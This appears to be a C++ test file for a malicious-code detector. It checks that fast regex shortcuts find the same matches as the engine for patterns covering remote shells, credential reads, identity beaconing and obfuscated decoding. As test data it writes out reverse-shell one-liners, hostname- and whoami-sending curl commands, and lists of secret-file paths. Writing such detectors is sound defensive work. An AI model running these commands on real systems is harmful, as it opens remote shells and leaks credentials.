  // At least 501 of the 8856 texts must hold a list, so that agreement on nothing cannot pass.
  EXPECT_GT(matched, 500);
}

// Where a read of outside input or a runner's call can begin is found 32
// places at a time where the processor allows, else by its first bytes:
// both give the engine's matches, on texts long enough for either.
TEST(Shortcuts, InputAndRunnerStartsWideAndNarrow) {
  // The same pieces as in ChecksNeverHideAMatch, but joined into longer texts and searched at both
  // widths.
  const pieced cases[] = {
      {"javascript input", pat::kInputJS, shortcut::kInputJS, jsInputPieces()},
      {"python input", pat::kInputPy, shortcut::kInputPy, pyInputPieces()},
      {"python input outside a handler", pyInputNoHandler(), shortcut::kInputPyNoHandler, pyInputPieces()},
      {"javascript runner", kSinkJSText, shortcut::kSinkJS, sinkPieces()},
      {"python runner", kSinkPyText, shortcut::kSinkPy, sinkPieces()},
  };
  std::mt19937 rng(37);
  for (const auto& c : cases) {
    const Regex checked(c.pattern, Regex::Mode::kLatin1, c.shortcut);
    const Regex engine(c.pattern, Regex::Mode::kLatin1);
    int matched = 0;
    for (int n = 0; n < 4000; ++n) {
      std::string t;
      // Up to 59 pieces, against 23 in ChecksNeverHideAMatch, so that many texts fill several
      // blocks of 32 bytes and the wide search gets past its first one.
      const int parts = static_cast<int>(rng() % 60);
      for (int k = 0; k < parts; ++k) t += c.pieces[rng() % c.pieces.size()];
      const auto want = spans(engine, t);
      matched += !want.empty();
      for (bool wide : {true, false}) {
        shortcut::UseWideSearches(wide);
        ASSERT_EQ(spans(checked, t), want) << c.name << (wide ? " wide" : " narrow") << " on \"" << t << "\"";
      }
    }
    shortcut::UseWideSearches(true);
    // Asks for more than 300 matching texts out of 4000 from each case, a larger share than
    // elsewhere since longer texts match more often.
    EXPECT_GT(matched, 300) << c.name;
  }
}

// Where secrets are read from, their names in other cases and run into
// other words, and the sending calls that follow a reading of the
// environment.
std::vector<std::string> secretPieces() {
  // Used by two tests with random texts. "conv:" and "nv:" end like "env:", and "environment"
  // begins like "environ", to try the edges of the names. The zero byte would end a C string
  // early, and the 300 letters put a long gap between a reading and the call that sends it on.
  return {
      ".aws/credentials", ".AWS\\credentials", "'.aws', 'credentials'", "~/.ssh ", "~/.Kube/", ".ssh/id_rsa",
      "\".npmrc", "/.netrc", "Login Data", "local state", "/etc/shadow", ".config/gcloud", "wallet.dat",
      "os.environ.items()", "environ . items ( )", "dict(os.environ)", "str( environ )", "environ.get(\"MY_TOKEN\")",
      "environ", "ENVIRON", "environment", "process.env,", "process . env}", "process.env.NPM_TOKEN",
      "Process.env,", "process", ".env", "getenv()", "Getenv( 'API_KEY')", "getenv", "ENV.to_h", "ENV . each",
      "ENV", "gci env:", "dir -Path Env:", "conv:", "nv:", "[System.Environment]::GetEnvironmentVariables(",
      "[Environment]", "os.Environ()", "Environ", "requests.post(", "requests", "urlopen", "urllib.request",
      "httpx.get", "http.Post", "https.request", "HTTP", "Net::HTTP", "HTTPSConnection", "fetch(", "axios",
      "wget", "curl", "curl_exec", "Invoke-WebRequest", "UploadString", "b64encode", "webhook", "sendall(",
      " ", "\n", "\t", "x", ".", "(", ")", "\"", "'", std::string(1, '\0'), std::string(300, 'y')};
}

// Web downloads in their languages, their words run into others.
std::vector<std::string> fetchPieces() {
  // Names, dots, brackets and quotes come apart as well as whole, so a download may be put
  // together over several pieces or stop one piece short, as "'http:" does when no address
  // follows.
  return {"requests", ".get(", " . ", "post", "request", "urlopen(", "urlretrieve (", "httpx", "http", "https",
          ".Get(", "stream", "wget", ".download(", "Download", "String(", "DownloadFile(", "Data", "URI", ".open(",
          "file_get_contents(", "'http:", "\"https://", "http://a.b/c", "f(", "urlopen", "(", " (", "( ", "'", "\"",
          "' ", "')", ").read", ".text", ".content", "curl", "wget.exe", ".exe", " -", "-O", "`", ";", "&", "|",
          "Invoke-WebRequest", "iwr ", "IWR\t", "invoke-webrequest", "INVOKE-", "WebRequest", "iw", "in", "cu",
          "://", "h", "ht", " ", "\t", "\n", "\r", "x", "_", "9", "\xE9", "('http://x.y/z')",
          "(\" https://x.y/z\")", "( ' http:"};
}

// The reads of who and where the machine is, the calls that send them on,
// the commands that carry them, and words run into them or cut short.
std::vector<std::string> identityPieces() {
  // The readings and the calls that send them are separate pieces, so a text may hold either one
  // alone, or both in either order. The 150 letters stretch the distance between them, and the
  // newlines split them over lines.
  return {"socket.gethostname()", "socket . getfqdn( )", "getpass.getuser()", "os.getlogin()", "platform.node()",
          "platform.uname()", "os.uname()", "os.hostname()", "os.userInfo()", "os.environ['USERNAME']",
          "os.getenv(\"HOSTNAME\")", "os.environ.get('LOGNAME')", "dict(os.environ)", "os.environ.items()",
          "str(os.environ)", "= os.environ\n", "=\tos.environ\r\n", "=os", "/proc/self/environ",
          "api64.ipify.org", "ipinfo.io", "ifconfig.me", "icanhazip.com", "checkip.amazonaws.com", "ip-api.com",
          "requests.post(", "requests . get (", "urlopen(", "urllib.request.Request(", "httpx.get(", "https.get(",
          "http.request(", "HTTPSConnection(", ".request('POST'", "http.Post(", "Net::HTTP", "fetch(",
          "axios.post(", "webhook.", "Webhook(", "sendto(", "gethostbyname(", "gethostbyname(f'", ".format(", "+",
          "curl ", "wget ", "nslookup ", "dig ", "ping ", "$(hostname)", "$( whoami )", "`hostname`", "`uname",
          "$(uname", "xos.uname()", "_socket", "mystr(", "3dict(", "posix", "ipinfo", "=", "$", "`", "/proc/",
          "os", "str", "dict", "(", ")", ",", ".", " ", "\n", "\t", "x", "'", "\"", std::string(1, '\0'),
          std::string(150, 'z')};
}

// Where a match can begin is found 32 places at a time where the processor
// allows, 16 otherwise: both give the engine's matches, on texts long
// enough for either, from the start and from inside the text.
TEST(Shortcuts, StartsWideAndNarrow) {
  struct startCase {
    const char* name;
    std::string_view pattern;
    const platform::Shortcut& shortcut;
    std::vector<std::string> pieces;
    int parts;    // the most pieces a text is made of
    // Differs by case because some pieces form matches more readily: 5000 is a quarter of the
    // texts, 1000 a twentieth.
    int matched;  // texts of 20000 that must match
  };
  // Extended here and not in decodePieces(), so the other tests that use that list keep their
  // texts and their counts.
  std::vector<std::string> decode = decodePieces();
  for (const char* more : {". ", ".\t", ". DecodeString(", ".unpack('m')", "xatob(", "_Buffer.from(", "Buf", "zl",
                           "gz", "op", "a2", "b6", "Fr", "St", "by", "\n\n",
                           // the objects of a single decoding call named for something else
                           "String", "String\",", "String.fromCharCode(", "String . fromCharCode (", "bytes}",
                           "bytes.fromhex(", "bytes.decode(", "codecs.charmap_decode(", "codecs . decode (",
                           "Base64.decode64", "Base64.strict_decode64x", "Base64 . urlsafe_decode64", "base64 -d",
                           "base64\t--decode", "base64_decode (", "base64 -dx", "base64-encoded", "base64 -D",
                           "marshal.loads(", "marshal.dumps(", "Buffer.from (", "Buffer.alloc(", "zlib.decompress(",
                           "zlib.compress(", "bz2 . decompress(", "fromCharCode", "decode64"})
    decode.emplace_back(more);
  // The two-argument form makes a string of 40 letters, longer than a 32-byte block, so the wide
  // search meets whole blocks in which nothing can begin.
  decode.emplace_back(40, 'q');
  std::vector<std::string> fetch = fetchPieces();
  std::vector<std::string> secret = secretPieces();
  for (const char* more : {"~/.SSH/", ".Aws/Credentials", "'./npmrc", "'.PyPIrc", "\\.netrc", "~.npmrc", "/ETC/shadow",
                           "LOGIN DATA", "Logins.json", "xlogin.keychain", "Key4.db", "COOKIES.sqlite",
                           ".git-credentials", ".Password-Store", ".azure/accessTokens", ".config/gh/hosts.yml",
                           ".config\\solana/id.json", ".cargo/credentials", ".KUBE/config", ".docker/config.json",
                           "'.docker', 'config.json'", "\".kube\" / \"config\"", "[System.Environment]::",
                           "GetEnvironmentVariables(", "Get-ChildItem Env:", "ls env:", "dir -Path env:",
                           "repr(environ)", "getenv(\"API_TOKEN\")", "process.env.GH_TOKEN", "ENV.each",
                           "os . Environ ( )", "_", "9", "~", "/", "[", "\"", "'",
                           // the folders' names led by a dot with something else after them
                           ".aws.amazon.com", ".AWS/", ".ssh\\", ".SSH.", ".config.json", ".Docker.", ".kube",
                           ".azure/", ".cargo ", ".git-credentials", ".password-storex", "\\", "credentials"})
    secret.emplace_back(more);
  for (const char* more : {"requests.get(", "requests . post (", "requests.Session(", "requests.</p>", "http.Request",
                           "http.get(", "https . get (", "httpx.stream(", "httpx.post(", "http.Get(", "https.Get(",
                           "wget.download(", "wget.x(", "URI.open(", "URI.parse(", "request (", "get(", "Get"})
    fetch.emplace_back(more);
  fetch.emplace_back(40, 'q');
  // Twenty blanks before the bracket: the gap between a call's name and its "(" may then cross
  // from one block into the next.
  fetch.emplace_back(std::string(20, ' ') + "(");
  std::vector<std::string> shell = revShellPieces();
  for (const char* more : {"bas", "das", "zsh", "ksh", "dash", "Bash", "xsh -i", "s", "soc", "socat", "socat\n",
                           "socatx", "exec:", "mkfifo", "mkfifo ", "mkfifo\t/f", "xmkfifo", "ope", "open (  STDIN",
                           "open(stdin", "os . dup2", "os.path", "fso", "fsockopen (", "TCPSocket", "TCPSocket . open(",
                           "/dev/", "/dev/tcp/", "_/dev/udp/", "nc.", "nC\t", "Ncat ", "NcAt.ExE ", "-e", "-C", "-i",
                           "<&", " >&", "0>&1", "3", "/", "1/2", "\xE9", "9", "\n\n",
                           // a descriptor handed on, to a shell or not
                           "os.dup2(w, fd)", "os.dup2(s.fileno(), 0)", "os . dup2 ( s_1 . fileno ( ) , 0 ) ",
                           "os.dup2(s.fileno(),1)", "os.dup2(.fileno(),0)", "dup2(", ".fileno()", ",0)", " 0 )",
                           "/bin/sh", "/bin/dash", "/bin/", "pty . spawn", "pty.", "spawn", "pt"})
    shell.emplace_back(more);
  shell.emplace_back(40, 'q');
  // Seventy blanks cover more than two blocks of 32, so what follows them lies well away from what
  // came before.
  shell.emplace_back(70, ' ');
  // The connections a remote shell is looked for around, the words run
  // into names and split from their calls.
  const std::vector<std::string> connect = {
      ".connect", "connect", "xconnect", ".connec", "socket", "_socket", "socket.", " . ", "create_connection",
      "accept", "net", "Dial", "DialTCP", "Timeout", "TcpStream", "::", "new", "Socket", "TcpClient",
      "createConnection", "anew", "net.", "(", "((", " ", "\t", "\n", ",", "80", "123456", "x", "_", "\xE9",
      std::string(33, 'n'), "net.connect(", ".connect((", ".connect( 80 ,", "new net.Socket(", "new Socket(",
      "socket.create_connection(", "TcpStream::connect(", "net.DialTimeout(", ".connection.", ".connect() ",
      ".connect ( (", "socket.socket(", "socket . create_connection (", "create_connection ("};
  const startCase cases[] = {
      {"decoding call", pat::kDecodeCall, shortcut::kDecodeCall, decode, 60, 5000},
      {"fetch site", pat::kFetchSite, shortcut::kFetchSite, fetch, 60, 2000},
      {"secret source", pat::kSecretSource, shortcut::kSecretSource, secret, 24, 2000},
      {"identity sent", pat::kIdentitySent, shortcut::kIdentitySent, identityPieces(), 24, 2000},
      {"remote shell", pat::kRevShellAny, shortcut::kRevShellAny, shell, 60, 2000},
      {"python connection", pat::kRevPyAnchor, shortcut::kPyConnect, connect, 40, 1000},
      {"native connection", pat::kRevNativeAnchor, shortcut::kNativeConnect, connect, 40, 1000},
      {"javascript connection", pat::kRevJSAnchor, shortcut::kJSConnect, connect, 40, 1000},
  };
  for (const auto& c : cases) {
    const Regex checked(c.pattern, Regex::Mode::kLatin1, c.shortcut);
    const Regex engine(c.pattern, Regex::Mode::kLatin1);
    // If the shortcut were refused, the loops below would say nothing about it, so this is checked
    // before them.
    ASSERT_TRUE(checked.shortcut()) << c.name;
    // A new generator for each case, so a change to one case's pieces leaves the texts of the
    // others as they were.
    std::mt19937 rng(31);
    int matched = 0;
    for (int n = 0; n < 20000; ++n) {
      std::string t;
      // The bound itself is never drawn: 60 gives from 0 to 59 pieces.
      const int parts = static_cast<int>(rng() % static_cast<unsigned>(c.parts));
      for (int k = 0; k < parts; ++k) t += c.pieces[rng() % c.pieces.size()];
      const auto want = spans(engine, t);
      matched += !want.empty();
      const std::string_view tail = std::string_view(t).substr(t.size() / 3);
      // The engine's answers for the whole text and for its tail are worked out once and then held
      // against both widths.
      const auto wantTail = spans(engine, tail);
      for (bool wide : {true, false}) {
        shortcut::UseWideSearches(wide);
        ASSERT_EQ(spans(checked, t), want) << c.name << (wide ? " wide" : " narrow") << " on \"" << t << "\"";
        // The tail begins in the middle of a word more often than not, and it moves the blocks:
        // the same match now falls at other places within its 32 bytes.
        ASSERT_EQ(spans(checked, tail), wantTail)
            << c.name << (wide ? " wide" : " narrow") << " on the tail of \"" << t << "\"";
      }
    }
    shortcut::UseWideSearches(true);
    EXPECT_GT(matched, c.matched) << c.name;
  }
}

// The one-liners and their near misses, written out, at the text's start
// and deep in a text where the wide search reads them.
TEST(Shortcuts, RemoteShellStartsOnOneLiners) {
  // The expected answers are written by hand and the engine is held to them first. A failure there
  // points to the pattern or the table, while a failure in the spans points to the hand-written
  // search.
  const struct {
    const char* text;
    bool match;
  } cases[] = {
      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", true},
      {"zsh\t-i 2>&1 /dev/udp/h/53", true},
      {"abash -i >& /dev/tcp/10.0.0.1/4444", false},
      {"cat </dev/tcp/h/80 9 0>&1", false},
      {"x=/dev/tcp/h/80 0>&1", true},
      {"nc -e /bin/sh 10.0.0.1 4444", true},
      {"NCAT.EXE 10.0.0.1 4444 -E cmd.exe", true},
      {"ncat 10.0.0.1 4444 | -e sh", false},
      {"sync -e sh", false},
      {"socat tcp:h:1 exec:'bash -li'", true},
      {"socat tcp:h:1\nexec:sh", false},
      {"socatx exec:sh", false},
      {"mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc h 1 >/tmp/f", true},
      {"mkfifo /tmp/f\n| sh -i | nc h 1", false},
      {"sh -i <& 3 >& 3", true},
      {"open(STDIN, \">&S\");", true},
      {"open(STDOUT, \">&S\");", false},
      {"os.dup2(s.fileno(),0); pty.spawn(\"/bin/sh\")", true},
      {"os.path.join(s.fileno(),0) pty.spawn", false},
      {"os . dup2 ( s . fileno ( ) , 0 ) ; os.execl('/bin/bash')", true},
      {"os.dup2(s.fileno(),0)\npty.spawn(\"/bin/sh\")", false},
      {"os.dup2(s.fileno(),1); pty.spawn(\"/bin/sh\")", false},
      {"os.dup2(fd, 0); pty.spawn(\"/bin/sh\")", false},
      {"os.dup2(s.fileno(),0);/bin/ls", false},
      {"$s=fsockopen(\"h\",1);shell_exec('sh <&3');", true},
      {"c=TCPSocket.new(\"h\",1);while(l=c.gets);IO.popen(l)", true},
      {"TCPSocket.new is how the base class opens sockets", false},
  };
  const Regex checked(pat::kRevShellAny, Regex::Mode::kLatin1, shortcut::kRevShellAny);
  const Regex engine(pat::kRevShellAny, Regex::Mode::kLatin1);
  // A dup2's shell is looked for as far as 200 bytes on its line.
  for (size_t gap : {0, 199, 200, 201})
    for (const char* shell : {"/bin/zsh", "pty . spawn"}) {
      // The gap is made of semicolons because a newline would end the line the pattern looks
      // along. Gaps of 0, 199 and 200 bytes still match, and 201 is one too many.
      const std::string t = "os.dup2(s.fileno(),0)" + std::string(gap, ';') + shell;
      ASSERT_EQ(engine.Match(t), gap <= 200) << t;
      EXPECT_EQ(spans(checked, t), spans(engine, t)) << t;
    }
  for (const auto& c : cases) {
    // The words put in front are 31 bytes and the blanks 40, so the one-liner starts at offset 71,
    // in the third block of 32. Those words begin like real leads, "bas", "soc", "ope" and "fso"
    // among them, and must be passed over without losing the match behind them.
    for (const std::string& t : {std::string(c.text), "basic dash of soc, ope: osx fso" + std::string(40, ' ') + c.text}) {
      ASSERT_EQ(engine.Match(t), c.match) << t;
      expectSpansBothWays(checked, engine, t);
    }
  }
  shortcut::UseWideSearches(true);
}

// The starts read the fixed words after a lead: each pattern's matches
// and the near misses that share its lead, written out, at the text's
// start and deep in a text where the wide search reads them.
TEST(Shortcuts, StartsReadTheWordsAfterALead) {
  // Rows with true and false come close together on the same lead: "requests . get (" matches and
  // "requests.Session" does not. A start that stops reading too early, or demands too much,
  // differs from the engine on one of them.
  const struct {
    std::string_view pattern;
    const platform::Shortcut& shortcut;
    const char* text;
    bool match;
  } cases[] = {
      {pat::kInputPy, shortcut::kInputPy, "q = request.args['q']", true},
      {pat::kInputPy, shortcut::kInputPy, "q = request.param('q')", false},
      {pat::kInputPy, shortcut::kInputPy, "p = self . headers", true},
      {pat::kInputPy, shortcut::kInputPy, "self.assertEqual(self.path_x, 1)", false},
      {pat::kInputPy, shortcut::kInputPy, "os.environ.get( 'HTTP_HOST')", true},
      {pat::kInputPy, shortcut::kInputPy, "os.environ['HTTP_']", false},
      {pat::kInputPy, shortcut::kInputPy, "os.path.join(a, b)", false},
      {pat::kInputPy, shortcut::kInputPy, "d = s.recvfrom (1024)", true},
      {pat::kInputPy, shortcut::kInputPy, "d = s.recvx(1024)", false},
      {pat::kInputPy, shortcut::kInputPy, "f = cgi.FieldStorage()", true},
      {pat::kRevPyAnchor, shortcut::kPyConnect, "s.connect ( (h, 80))", true},
      {pat::kRevPyAnchor, shortcut::kPyConnect, "s.connect(addr)", false},
      {pat::kRevPyAnchor, shortcut::kPyConnect, "socket . create_connection ((h, 80))", true},
      {pat::kRevPyAnchor, shortcut::kPyConnect, "socket.socket(socket.AF_INET)", false},
      {pat::kFetchSite, shortcut::kFetchSite, "r = requests . get (u)", true},
      {pat::kFetchSite, shortcut::kFetchSite, "see the requests.Session docs", false},
      {pat::kFetchSite, shortcut::kFetchSite, "httpx.stream('GET', u)", true},
      {pat::kFetchSite, shortcut::kFetchSite, "https.Get(u) http.Request(u)", false},
      {pat::kFetchSite, shortcut::kFetchSite, "wget.download(u)", true},
      {pat::kFetchSite, shortcut::kFetchSite, "URI.open(u)", true},
      {pat::kFetchSite, shortcut::kFetchSite, "URI.parse(u)", false},
      {pat::kSecretSource, shortcut::kSecretSource, "open(home + '/.AWS/credentials')", true},
      {pat::kSecretSource, shortcut::kSecretSource, "https://docs.aws.amazon.com/x", false},
      {pat::kSecretSource, shortcut::kSecretSource, "p = '.ssh\\id_ed25519'", true},
      {pat::kSecretSource, shortcut::kSecretSource, "key.ssh.example", false},
      {pat::kDecodeCall, shortcut::kDecodeCall, "s = String . fromCharCode (72)", true},
      {pat::kDecodeCall, shortcut::kDecodeCall, "{\"type\": \"String\", \"bytes\": 4}", false},
      {pat::kDecodeCall, shortcut::kDecodeCall, "codecs.decode(s, 'rot13')", true},
      {pat::kDecodeCall, shortcut::kDecodeCall, "codecs.charmap_decode(s)", false},
      {pat::kDecodeCall, shortcut::kDecodeCall, "echo x | base64 --decode", true},
      {pat::kDecodeCall, shortcut::kDecodeCall, "a base64-encoded value, base64 -dx", false},
      {pat::kDecodeCall, shortcut::kDecodeCall, "Base64.strict_decode64(s)", true},
      {pat::kDecodeCall, shortcut::kDecodeCall, "Base64.strict_decode64x(s)", false},
      {pat::kDecodeCall, shortcut::kDecodeCall, "bytes.fromhex(h) marshal.loads(b)", true},
  };
  for (const auto& c : cases) {
    const Regex checked(c.pattern, Regex::Mode::kLatin1, c.shortcut);
    const Regex engine(c.pattern, Regex::Mode::kLatin1);
    // With 70 blanks in front the text begins in the third block of 32, and the 40 behind leave
    // room for a full block to be read after its first byte.
    for (const std::string& t : {std::string(c.text), std::string(70, ' ') + c.text + std::string(40, ' ')}) {
      ASSERT_EQ(engine.Match(t), c.match) << t;
      expectSpansBothWays(checked, engine, t);
    }
  }
  shortcut::UseWideSearches(true);
}

// The identity rule searches the pattern's alternatives one at a time,
// each where its words stand: it finds what the whole pattern finds, on
// each alternative's matches and near misses written out, and on texts
// made of their pieces, from the start and from inside a text.
TEST(Shortcuts, IdentityAlternativesFindWhatTheWholeFinds) {
  // Only the engine is built here. The other side is identitySentMatches, the rule's own function,
  // which does not go through a Regex made in this test.
  const Regex engine(pat::kIdentitySent, Regex::Mode::kLatin1);
  // Pins the number of alternatives that are searched one at a time. If the pattern gains or loses
  // one, this fails first, before the comparisons below.
  ASSERT_EQ(platform::TopAlternatives(pat::kIdentitySent).size(), 5u);
  // Does for a finished list of matches what spans does for a Regex. The views must point into the
  // very text passed in, or the offsets mean nothing.
  auto offsets = [](std::string_view text, const std::vector<std::string_view>& ms) {
    std::vector<std::pair<size_t, size_t>> out;
    for (std::string_view m : ms) out.emplace_back(m.data() - text.data(), m.size());
    return out;
  };
  const struct {
    const char* text;
    bool match;
  } cases[] = {
      {"h = socket.gethostname()\nrequests.post(url, data=h)", true},
      {"h = socket.gethostname()\n# nothing sent", false},
      {"requests.get('https://x.y/?u=' + getpass.getuser())", true},
      {"requests.get('https://x.y/')\nu = getpass.getuser()", false},
      {"gethostbyname(socket.gethostname() + '.x.y')", true},
      {"gethostbyname('a' + '.x.y')", false},
      {"curl https://x.y/$(hostname)", true},
      {"curl https://x.y/ && hostname", false},
      {"`whoami` | curl -d @- https://x.y", true},
      {"`whoami` | ping x.y", false},
      {"$(whoami) ; nslookup x.y", true},
      {"d = dict(os.environ); fetch(u, {body: d})", true},
      {"os.environ.copy()\nurlopen(u)", true},
      {"platform.uname() then sendto(s)", true},
      {"xos.uname() then sendto(s)", false},
      // White space inside a lead or a read runs over lines; what lies
      // between them does not.
      {"requests.get(socket\n.gethostname())", true},
      {"requests\n.get(x + os.getenv('USERNAME'))", true},
      {"requests.get(u,\n socket.gethostname())", false},
      {"$(\nhostname\n) ; curl x.y", true},
      {"`\nwhoami\n`\nwget x.y", false},
      {"curl x.y\n$(hostname)", false},
      {"sendto(s, os.environ)", true},
  };
  for (const auto& c : cases) {
    for (const std::string& t : {std::string(c.text), "os str = `$ dig " + std::string(c.text)}) {
      // Asked of the bare text alone. The words put in front of the second form, "dig" and an open
      // backquote among them, can turn a near miss into a match, so that form is only compared
      // with the engine and has no written answer.
      ASSERT_EQ(engine.Match(c.text), c.match) << c.text;
      EXPECT_EQ(offsets(t, identitySentMatches(t)), spans(engine, t)) << t;
    }
  }
  // A local copy with more pieces, mainly leads and reads split by a newline, since white space
  // inside them may run over a line and the text between them may not.
  std::vector<std::string> pieces = identityPieces();
  for (const char* more : {"requests\n.get(", "socket\n.", "\n.gethostname()", "$(\nhostname\n)", "`\nwhoami`",
                           "os.getenv('USERNAME')", "post", "pos", "os.", "getpass", "platform", "(", "\n("})
    pieces.emplace_back(more);
  std::mt19937 rng(41);
  int matched = 0;
  for (int n = 0; n < 20000; ++n) {
    std::string t;
    const int parts = static_cast<int>(rng() % 24);
    for (int k = 0; k < parts; ++k) t += pieces[rng() % pieces.size()];
    const auto want = spans(engine, t);
    matched += !want.empty();
    ASSERT_EQ(offsets(t, identitySentMatches(t)), want) << "on \"" << t << "\"";
    // A lead in the part cut off must not count for a read that is still in the tail.
    const std::string_view tail = std::string_view(t).substr(t.size() / 3);
    ASSERT_EQ(offsets(tail, identitySentMatches(tail)), spans(engine, tail)) << "on the tail of \"" << t << "\"";
  }
  // At least a tenth of the 20000 texts have to match, so that the alternatives are compared on
  // real finds.
  EXPECT_GT(matched, 2000);
}

// The secret sources' check asks the screen about the files' half and reads
// the environment's half itself: with the screen in place it lets through
// every text the pattern matches, and keeps out many it does not; where
// the screen rules the files' half out, the places a match can begin are
// the environment's readings alone.
TEST(Shortcuts, SecretSourceCheckNeverHidesAMatch) {
  const Regex checked(pat::kSecretSource, Regex::Mode::kLatin1, shortcut::kSecretSource);
  const Regex engine(pat::kSecretSource, Regex::Mode::kLatin1);
  // The order matters: this first call makes the check compile its two halves, and it has to come
  // before BuildScreen so that the screen can cover them. The text has no secret in it, yet the
  // answer must be true, because without a screen the check cannot rule the files' half out.
  ASSERT_TRUE(checked.MayMatch("compiles the halves before the screen is built"));
  // A screen built from nothing would rule nothing out, and the counts at the end would mean
  // little.
  ASSERT_GT(platform::BuildScreen(), 0u);
  const std::vector<std::string> pieces = secretPieces();
  std::mt19937 rng(29);
  int matched = 0, kept = 0, screenKept = 0;
  // At most 11 pieces: short texts often lack one half or both, and those are the ones the check
  // should keep out.
  for (int n = 0; n < 30000; ++n) {
    std::string t;
    const int parts = static_cast<int>(rng() % 12);
    for (int k = 0; k < parts; ++k) t += pieces[rng() % pieces.size()];
    // Ties the screen's answers to this text until the end of the round. It is made after the text
    // is complete, since the answers would not fit a text that changed afterwards.
    platform::ScreenScope scope(t);
    const auto want = spans(engine, t);
    matched += !want.empty();
    // Where the screen rules the files' names out, only the environment's
    // readings are looked for.
    for (bool wide : {true, false}) {
      shortcut::UseWideSearches(wide);
      // The search must agree with the engine while the screen is active; a match that the check
      // wrongly kept out would be missing here.
      ASSERT_EQ(spans(checked, t), want) << (wide ? "wide" : "narrow") << " on \"" << t << "\"";
    }
    shortcut::UseWideSearches(true);
    kept += !checked.MayMatch(t);
    // The plain Regex has no check of its own, so what it keeps out is the screen's work alone,
    // and the difference between the two counts is what the check adds.
    screenKept += !engine.MayMatch(t);
  }
  EXPECT_GT(matched, 1000);
  // The check keeps out texts the screen alone lets through.
  EXPECT_GT(kept, screenKept + 1000) << kept << " kept out, the screen alone " << screenKept;
}

// Each search, 32 places at a time where the processor allows and 16
// otherwise.
TEST(Shortcuts, FindWhatTheEngineFinds) {
  for (bool wide : {true, false}) {
    shortcut::UseWideSearches(wide);
    const char* how = wide ? "" : " (narrow)";
    // Seeded inside the loop over widths, so the wide and the narrow round go through the same
    // texts, 20000 for each row of all().
    std::mt19937 rng(7);
    for (const auto& s : all()) {
      const Regex fast(s.pattern, Regex::Mode::kLatin1, s.shortcut);
      const Regex engine(s.pattern, Regex::Mode::kLatin1);
      // A copy, because the random texts are added to it and the table is shared and constant.
      std::vector<std::string> texts = s.texts;
      for (int n = 0; n < 20000; ++n) {
        std::string t;
        const int parts = static_cast<int>(rng() % 40);
        for (int k = 0; k < parts; ++k) t += s.pieces[rng() % s.pieces.size()];
        // The string is rebuilt in the next round, so moving it into the list saves a copy and
        // loses nothing.
        texts.push_back(std::move(t));
      }
      for (const auto& t : texts) {
        ASSERT_EQ(spans(fast, t), spans(engine, t)) << s.name << how << " on \"" << t << "\"";
        ASSERT_EQ(fast.Match(t), engine.Match(t)) << s.name << how << " on \"" << t << "\"";
        // From inside the text, with what lies before it as context.
        if (t.size() > 2) {
          // Here the cut is at the middle: a text of 3 bytes loses 1, and one of 40 loses 20. Runs
          // and quoted literals are often cut open there, so the tail may begin inside an escape
          // or after an opening quote that is no longer in view.
          const std::string_view tail = std::string_view(t).substr(t.size() / 2);
          ASSERT_EQ(fast.FindAll(tail), engine.FindAll(tail)) << s.name << how << " on \"" << t << "\"";
        }
      }
    }
  }
  shortcut::UseWideSearches(true);
}

// A pattern screened by the pieces it is given: every text it matches
// holds one of them, in any case.
TEST(Shortcuts, NeedsHoldForWhatEachMatches) {
  // The needs are what lets a text be skipped without a search, so one that is missing would lose
  // matches silently. They are tested on short texts, since a long one would often hold some need
  // by chance in an unrelated piece.
  const pieced cases[] = {
      {"remote shell", pat::kRevShellAny, shortcut::kRevShellAny, revShellPieces()},
      {"embedded constant", pat::kEmbeddedConst, shortcut::kEmbeddedConst,
       {"public_key = \"", "PubKey: str = '", "ROOT_CERT=`", "CaCert =b\"", "trusted_key: u8'", "verifyingKey=r\"",
        "Verify_Key", "update_key", "RELEASEKEY", "public", "key", "\"", "'", "`",
        "MIIBIjANBgkqhkiG9w0BAQEFAAOCAQ8AMIIBCgKCAQEA", "AAOCAQ8AMIIBCgKCAQEA", "+/=", " ", "\n", "x"}},
      {"password line", pat::kAuthLine, shortcut::kAuthLine,
       {"strcmp(", "STRNCASECMP (", "memcmp(", "user->", "PASSWORD", "passwd", "Pwd", "pwd_", "passphrase",
        "MasterKey", "master_pass", "backdoor", "x", "_", " ", ",", "==", "!=", ".equals(", ".EqualsIgnoreCase (",
        "\n", "[0]", "."}},
      {"grant", pat::kGrant, shortcut::kGrant,
       {"PAM_SUCCESS", "AUTH_OK", "LOGIN_SUCCESS", "ACCESS_GRANTED", "is_", "m_", "authenticated", "Authorized",
        "authed", "logged_In", "isAdmin", "Is_admin", "access_granted", "AccessGranted", " = ", "=", "true", "TRUE",
        "1", "setuid", "setresuid(", "seteuid (", "0", "pw_ok", "pwok", "x", " ", "\n", "(", ";"}},
      {"decoding call", pat::kDecodeCall, shortcut::kDecodeCall,
       decodePieces()},
      {"hex escapes", pat::kHexRun, shortcut::kHexRun,
       {"\\x41", "\\x4", "\\xg1", "\\X41", "\\", "\\\\", "x", "41", "a", " ", "\\u0041", "\\x41\\x42\\x43"}},
      {"unicode escapes", pat::kUniRun, shortcut::kUniRun,
       {"\\u0041", "\\u004", "\\U0041", "\\", "\\\\", "u", "0041", "a", " ", "\\x41", "\\u0041\\u0042\\u0043"}},
  };
  std::mt19937 rng(13);
  for (const auto& c : cases) {
    // Built without the shortcut on purpose: with it, a wrong need could screen out the very text
    // that would prove it wrong.
    const Regex re(c.pattern, Regex::Mode::kLatin1);
    int matched = 0;
    for (int n = 0; n < 30000; ++n) {
      std::string t;
      const int parts = static_cast<int>(rng() % 12);
      for (int k = 0; k < parts; ++k) t += c.pieces[rng() % c.pieces.size()];
      // The rule goes one way only. A text that matches must hold a need, but one that holds a
      // need may well not match.
      if (!re.Match(t)) continue;
      ++matched;
      const std::string lower = lowerASCII(t);
      bool holds = false;
      // One need is enough. Both sides are folded to lower case, so "NCAT" in a text answers to
      // "ncat" in the list. An empty list of needs would fail on the first match.
      for (std::string_view need : c.shortcut.needs) holds = holds || lower.find(lowerASCII(need)) != std::string::npos;
      ASSERT_TRUE(holds) << c.name << " on \"" << t << "\"";
    }
    // Only matching texts test anything here, so there must be more than 100 of them for each
    // case.
    EXPECT_GT(matched, 100) << c.name;
    // Shows that the needs just tested belong to this exact pattern and are the ones in use for
    // it.
    EXPECT_TRUE(Regex(c.pattern, Regex::Mode::kLatin1, c.shortcut).shortcut()) << c.name;
  }
}

}  // namespace
}  // namespace detect
